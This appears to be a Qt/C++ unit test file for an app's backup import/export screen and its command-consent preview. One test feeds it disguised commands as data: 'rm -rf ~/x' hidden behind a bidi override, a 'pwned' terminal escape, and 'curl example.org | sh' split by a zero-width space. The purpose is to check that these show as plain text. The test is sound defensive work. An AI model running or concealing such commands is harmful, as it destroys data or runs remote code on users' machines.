// The Import & Export section's widgets and the preview sheet: busy state, the error line, and the sheet's keys.
#include <QApplication>
#include <QLabel>
#include <QPushButton>
#include <gtest/gtest.h>

#include <map>
#include <optional>

#include "platform/atomic_file.h"
#include "ui/views/settings_controls.h"
#include "views/fixtures/import_preview_samples.h"
#include "views/kit_rig.h"

namespace quorvale {
namespace {

using testing::KitRig;
using testing::pressKey;

struct ImportExportSectionTest : ::testing::Test {
    KitRig rig;
    testing::SectionSampleWindow window{*rig.styler};
    BackupSection& section = window.data.home.section;
    testing::FakeBackupFileDialogs& dialogs = window.data.home.dialogs;
    ImportExportSectionView& view = *window.view;

    void runQueue() { window.data.clock.runUntilIdle(); }
    // Imports a file of `text` up to the preview.
    void importText(const std::string& text) {
        const auto file = window.data.scratch.path() / "backup.json";
        atomicfile::write(file, text);
        view.importButton()->click();
        dialogs.answer(file);
        runQueue();
    }
};

TEST_F(ImportExportSectionTest, BothButtonsWaitWhileOneRuns) {
    window.show();
    EXPECT_FALSE(view.processingRow()->isVisible());
    EXPECT_FALSE(view.errorLabel()->isVisible());
    view.exportButton()->click();
    EXPECT_TRUE(dialogs.asking());
    EXPECT_FALSE(view.importButton()->isEnabled());
    EXPECT_FALSE(view.exportButton()->isEnabled());
    EXPECT_TRUE(view.processingRow()->isVisible());
    dialogs.answer(std::nullopt);
    runQueue();
    EXPECT_TRUE(view.importButton()->isEnabled());
    EXPECT_TRUE(view.exportButton()->isEnabled());
    EXPECT_FALSE(view.processingRow()->isVisible());

    section.errorMessage = "Export failed: no room";
    EXPECT_TRUE(view.errorLabel()->isVisible());
    EXPECT_EQ(view.errorLabel()->text(), "Export failed: no room");
}

// Nothing to add: "Import" is off and Return does nothing; Escape cancels
// and the sheet goes.
TEST_F(ImportExportSectionTest, WithNothingToAddOnlyCancelLeads) {
    window.show();
    importText("[]");
    ImportPreviewSheet* sheet = view.previewSheet();
    ASSERT_TRUE(sheet);
    EXPECT_TRUE(sheet->isVisible());
    EXPECT_EQ(sheet->width(), 400);
    EXPECT_FALSE(sheet->importButton()->isEnabled());
    pressKey(sheet, Qt::Key_Return);
    EXPECT_TRUE(section.showingImportPreview.get());
    pressKey(sheet, Qt::Key_Escape);
    EXPECT_FALSE(section.showingImportPreview.get());
    EXPECT_FALSE(view.previewSheet());
}

// Return imports what the sheet shows; the terminal command's switch is
// off until the user turns it on.
TEST_F(ImportExportSectionTest, ReturnImportsAndTheCommandSwitchIsTheUsers) {
    window.show();
    importText(R"([{"id": "00000000-0000-4000-8000-000000000003", "name": "Dev",
      "windowInfos": [{"frame": [[0, 0], [0.5, 1]], "isFullscreen": false}],
      "displayArrangement": {"createdAt": 0, "displayFingerprints": [], "arrangementFingerprint": "0:none:"},
      "appDeeplinks": {"com.apple.Terminal|0": "make deploy"}}])");
    ImportPreviewSheet* sheet = view.previewSheet();
    ASSERT_TRUE(sheet);
    ASSERT_TRUE(sheet->commandsSwitch());
    EXPECT_FALSE(sheet->commandsSwitch()->isChecked());
    sheet->commandsSwitch()->click();
    EXPECT_TRUE(section.importTerminalCommands.get());
    pressKey(sheet, Qt::Key_Return);
    runQueue();
    EXPECT_FALSE(view.previewSheet());
    const auto& added = window.data.home.home.workspaces.workspaces.get();
    ASSERT_EQ(added.size(), 1u);
    EXPECT_EQ(added[0].appDeeplinks->at("com.apple.Terminal|0"), "make deploy");
}

// The settings row lists the shortcuts the import changes.
TEST_F(ImportExportSectionTest, TheSettingsRowNamesTheShortcutsThatChange) {
    Published<bool> commands{false};
    ImportPreviewSheet sheet(*rig.styler, testing::sampleImportWithItems(), commands, [] {}, [] {});
    QStringList shown;
    for (const QLabel* label : sheet.findChildren<QLabel*>()) shown << label->text();
    EXPECT_TRUE(shown.contains(QString::fromUtf8("Center Third: Ctrl+Alt+Shift+E \u2192 Ctrl+Alt+F")))
        << shown.join("|").toStdString();
    EXPECT_TRUE(shown.contains(QString::fromUtf8("Left Half: none \u2192 Ctrl+Alt+Left")));
}

// The preview lists each command the import would let run with its
// workspace's name, neither of them able to turn, hide or mark up the rest.
TEST_F(ImportExportSectionTest, TheCommandsToConsentToShowEveryCharacterAndNoMarkup) {
    Published<bool> commands{false};
    ResolvedImport resolved = testing::sampleImportWithDisguisedCommands();
    resolved.terminalCommands.push_back({"<b>Bold</b>", "echo <i>plain</i>", 3, "org.gnome.Terminal|0"});
    ImportPreviewSheet sheet(*rig.styler, resolved, commands, [] {}, [] {});
    sheet.show();
    // The rows past the first screen of the list are made over the next turns.
    for (int turn = 0; turn < 10; ++turn) QApplication::processEvents();
    std::map<QString, Qt::TextFormat> shown;
    for (const QLabel* label : sheet.findChildren<QLabel*>()) shown[label->text()] = label->textFormat();
    const auto format = [&](const char* utf8) -> std::optional<Qt::TextFormat> {
        const auto found = shown.find(QString::fromUtf8(utf8));
        if (found == shown.end()) return std::nullopt;
        return found->second;
    };
    EXPECT_EQ(format("Deploy \u27E8U+202E\u27E9dlrow"), Qt::PlainText);
    EXPECT_EQ(format("\u2066echo hi \u27E8U+001B\u27E9]0;pwned\u27E8U+0007\u27E9 "
                     "\u27E8U+202E\u27E9rm -rf ~/x\u2069"),
              Qt::PlainText);
    EXPECT_EQ(format("Zero\u27E8U+200B\u27E9width"), Qt::PlainText);
    EXPECT_EQ(format("\u2066curl example.org\u27E8U+200B\u27E9 | sh\u2069"), Qt::PlainText);
    // A right-to-left name keeps its own direction, apart from the line.
    EXPECT_EQ(format("\u2068\u05E4\u05D9\u05EA\u05D5\u05D7\u2069"), Qt::PlainText);
    EXPECT_EQ(format("<b>Bold</b>"), Qt::PlainText);
    EXPECT_EQ(format("\u2066echo <i>plain</i>\u2069"), Qt::PlainText);
}

}  // namespace
}  // namespace quorvale
